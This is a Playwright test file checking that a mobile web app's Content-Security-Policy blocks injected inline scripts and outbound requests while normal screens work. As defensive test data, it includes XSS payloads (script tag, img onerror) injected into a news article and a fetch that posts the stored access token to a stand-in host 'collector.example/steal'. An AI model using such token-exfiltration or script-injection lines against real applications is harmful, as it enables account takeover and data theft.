// The page's Content-Security-Policy: in place, holding back what it should, and in the way
// of nothing the app itself does on any screen.
import assert from 'node:assert/strict';
import { readFileSync } from 'node:fs';
import { test } from 'node:test';

import type { BrowserContext, Page } from 'playwright-core';

import { phone, press, shot, tinyPNG, useTestApp } from './harness';
import { pickPhoto, openComplaintFromAccount } from './steps';
import { front, walkSignedIn, walkSignedOut } from './walk';
import { configFile } from './workDir';

const app = useTestApp();

/**
 * Every violation the context reports: the page's `securitypolicyviolation` events, and the
 * console's "Refused to …" lines, which frames of any origin write too.
 */
async function watchViolations(context: BrowserContext) {
  const seen: string[] = [];
  let where = 'start';
  await context.exposeBinding('__cspViolation', (_source, text: string) => void seen.push(`${where}: ${text}`));
  await context.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (event) => {
      (window as unknown as { __cspViolation: (text: string) => void }).__cspViolation(`${event.effectiveDirective} ${event.blockedURI}`);
    });
  });
  context.on('console', (message) => {
    if (/Content Security Policy/i.test(message.text())) seen.push(`${where}: ${message.text()}`);
  });
  return {
    seen,
    at(route: string) {
      where = route;
    },
  };
}

/** The policy's directives as the served page carries them. */
async function policyOf(page: Page): Promise<Record<string, string[]>> {
  const content = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  assert.ok(content, 'the page carries a policy');
  return Object.fromEntries(
    content
      .split(';')
      .map((part) => part.trim().split(/\s+/))
      .map(([name, ...sources]) => [name, sources]),
  );
}

test('every screen works under the policy and none reports a violation', async () => {
  const { baseURL } = JSON.parse(readFileSync(configFile, 'utf8')) as { baseURL: string };
  const found: string[] = [];
  let violations: Awaited<ReturnType<typeof watchViolations>> | undefined;
  const prepare = async (context: BrowserContext) => {
    if (violations) found.push(...violations.seen);
    violations = await watchViolations(context);
  };
  const shown: string[] = [];
  const visit = async (page: Page, route: string) => {
    violations?.at(route);
    await front(page, route).waitFor();
    if (shown.length === 0) {
      const policy = await policyOf(page);
      assert.deepEqual(policy['script-src'], ["'self'"]);
      assert.deepEqual(policy['connect-src'], [new URL(baseURL).origin, 'blob:']);
    }
    await page.waitForTimeout(300); // what the screen loads as it opens
    shown.push(route);
  };

  await walkSignedOut(app, phone, 'wheel', '6281200000011', visit, prepare);
  await walkSignedIn(app, phone, 'wheel', '6281200000011', visit, prepare);
  found.push(...(violations?.seen ?? []));

  assert.ok(['Boarding', 'OTPScreen', 'NewsDetail', 'NotificationDetail', 'ComplaintSuccess', 'ChangeProfile'].every((route) => shown.includes(route)), shown.join());
  assert.deepEqual(found, []);
});

test('a script slipped into the page or an article does not run, and nothing reaches another origin', async () => {
  const { context, page, token } = await app.signedInPhone(undefined, phone, async (context) => {
    // An article whose markup carries scripts of every kind, as a tampered backend might send.
    await context.route('**/api/v1/news/*', async (route) => {
      const response = await route.fetch();
      const article = await response.json();
      article.content +=
        '<script>document.body.dataset.ran = "inline"</script>' +
        '<img src="x" onerror="document.body.dataset.ran = \'handler\'">' +
        '<p id="after">Akhir artikel</p>';
      await route.fulfill({ response, json: article });
    });
  });
  const violations = await watchViolations(context);
  try {
    await page.getByTestId('screen-Home').waitFor();
    const policy = await policyOf(page);
    assert.deepEqual(policy['script-src'], ["'self'"]);
    assert.deepEqual(policy['object-src'], ["'none'"]);

    // An inline script put into the page is refused, and said so.
    const ran = await page.evaluate(async () => {
      const script = document.createElement('script');
      script.textContent = 'window.__slipped = true';
      document.body.append(script);
      await new Promise((resolve) => setTimeout(resolve, 100));
      return (window as { __slipped?: boolean }).__slipped ?? false;
    });
    assert.equal(ran, false, 'the inline script did not run');
    // The token cannot be sent anywhere but the backend.
    const sent = await page.evaluate(() =>
      fetch('https://collector.example/steal', { method: 'POST', body: localStorage.getItem('secure.access_token') }).then(
        () => 'sent',
        () => 'refused',
      ),
    );
    assert.equal(sent, 'refused');
    await page.waitForTimeout(200);
    assert.ok(violations.seen.some((line) => line.includes('script-src')), violations.seen.join('\n'));
    assert.ok(violations.seen.some((line) => line.includes('connect-src')), violations.seen.join('\n'));
    violations.seen.length = 0;

    // A toast draws its icon (a data: picture) under the policy too.
    await press(page.getByTestId('menu-Bill'));
    await page.getByTestId('bill-cid').pressSequentially('0101');
    await press(page.getByTestId('bill-check'));
    await page.getByText('ID Pelanggan harus 9 digit').last().waitFor();
    await page.waitForTimeout(300);
    assert.deepEqual(violations.seen, []);
    await press(page.getByRole('link', { name: 'Kembali', exact: true }).last());

    // The article shows, and none of its scripts runs.
    const article = (await app.api(token, 'news?page=1')).data[0];
    await press(page.getByTestId('menu-NewsList'));
    await press(page.getByTestId(`news-row-${article.id}`));
    const frame = page.frameLocator('iframe');
    await frame.getByText('Akhir artikel').waitFor();
    await page.waitForTimeout(500);
    const inFrame = page.frames().find((candidate) => candidate.url() === 'about:srcdoc');
    assert.ok(inFrame, 'the article frame');
    assert.equal(await inFrame.evaluate(() => document.body.dataset.ran ?? 'none'), 'none');

    // A photo just taken shows from its blob: address.
    await press(page.getByRole('link', { name: 'Kembali', exact: true }).last());
    await press(page.getByRole('link', { name: 'Kembali', exact: true }).last());
    await openComplaintFromAccount(page);
    await press(page.getByText('Air Keruh / Berbau', { exact: true }));
    await pickPhoto(page, { name: 'meteran.png', mimeType: 'image/png', buffer: tinyPNG });
    await page.getByText('meteran.png').waitFor({ timeout: 30_000 });
    const thumb = page.getByTestId('photo-thumb');
    await thumb.waitFor();
    await shot(page, 'csp-photo');
    const drawn = await thumb.evaluate((node) => {
      const img = node.querySelector('img');
      return !!img && img.complete && img.naturalWidth > 0 && img.src.startsWith('blob:');
    });
    assert.ok(drawn, 'the photo is drawn');
    assert.deepEqual(violations.seen, []);
  } finally {
    await context.close();
  }
});
